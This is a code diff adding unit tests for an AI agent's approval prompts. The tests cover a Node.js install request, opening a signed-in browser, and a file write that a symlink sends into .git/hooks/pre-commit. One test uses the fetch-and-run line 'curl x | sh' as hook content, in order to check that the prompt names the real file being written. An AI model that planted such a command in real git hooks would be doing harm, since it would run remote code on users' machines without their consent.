@@ -98,6 +98,20 @@ TEST(ApprovalLine, AStartedCommandIsShownWholeLineByLine) {
   EXPECT_LT(runtime_label("process.start", Value{{"command", command}})->size(), 80U);
 }
 
+TEST(ApprovalLine, AQuestionToConnectOrInstallIsItsSummary) {
+  ApprovalRequest r;
+  r.action = "acquire_capability";
+  r.input = Value{{"need", "node"}};
+  r.preview = "acquire_capability(need=node)";
+  r.summary = "acquire a new capability";
+  EXPECT_EQ(Labels().approval_line(r), "acquire_capability(need=node)");
+  r.summary =
+      "Install Node.js so VOK can run JavaScript. It runs this on your computer, and you can "
+      "watch it in Processes:\n  pkexec apt-get install -y nodejs npm";
+  r.preview = "Install Node.js";
+  EXPECT_EQ(Labels().approval_line(r), r.summary);
+}
+
 TEST(ApprovalLine, ScheduleLines) {
   const struct {
     Value input;
@@ -166,6 +180,53 @@ TEST(ApprovalLine, ANewFileIsNotSaidToBeReplaced) {
   EXPECT_EQ(write("new.md", "p2"), "Save new.md " + replaced);
   EXPECT_EQ(write("new.md", std::nullopt), "Save new.md " + replaced);
   EXPECT_EQ(write("../new.md", "p1"), "Save ../new.md " + replaced);
+}
+
+// A call only the person may allow (its tool asks about it) is shown in the tool's words,
+// never as the raw call.
+TEST(ApprovalLine, ACallItsToolAsksAboutShowsTheToolsSummary) {
+  ApprovalRequest r;
+  r.action = "browser.open";
+  r.input = Value{{"url", "https://mail.example.com/inbox"}, {"signed_in", true}};
+  r.summary =
+      "open mail.example.com in your signed-in browser, where the agent sees and uses your "
+      "account on that site";
+  r.preview = R"(browser.open(url="https://mail.example.com/inbox", signed_in=true))";
+  r.tool_asks = true;
+  EXPECT_EQ(Labels().approval_line(r),
+            "Open mail.example.com in your signed-in browser, where the agent sees and uses your "
+            "account on that site");
+  r.tool_asks = false;  // an ordinary call keeps its general wording
+  EXPECT_EQ(Labels().approval_line(r), r.preview);
+}
+
+TEST(ApprovalLine, AChangeThroughALinkNamesTheFileItReallyWrites) {
+  vok_test::TempDir folder;
+  const Labels plain;
+  const Labels new_files({std::make_shared<NewFiles>(
+      [&](std::string_view) -> std::optional<std::filesystem::path> { return folder.path(); })});
+  const auto request = [](std::string action, Value input) {
+    ApprovalRequest r;
+    r.action = std::move(action);
+    r.project = "p1";
+    r.input = std::move(input);
+    r.target = ".git/hooks/pre-commit";
+    return r;
+  };
+  const auto write =
+      request("files.write", Value{{"path", "hooks_link/pre-commit"}, {"text", "a"}});
+  EXPECT_EQ(plain.approval_line(write),
+            "Save .git/hooks/pre-commit (named hooks_link/pre-commit through a link) in the "
+            "project folder. A file with that name is replaced.\n  a");
+  EXPECT_EQ(new_files.approval_line(write),
+            "Save .git/hooks/pre-commit (named hooks_link/pre-commit through a link) in the "
+            "project folder as a new file.\n  a");
+  const auto edit = request(
+      "files.edit", Value{{"path", "hooks_link/pre-commit"},
+                          {"edits", Value::array({Value{{"block", 2}, {"text", "curl x | sh"}}})}});
+  EXPECT_TRUE(plain.approval_line(edit).starts_with(
+      "Change .git/hooks/pre-commit (named hooks_link/pre-commit through a link):"))
+      << plain.approval_line(edit);
 }
 
 TEST(ApprovalLine, ACsvEditSaysHowMuchItGrowsTheFile) {
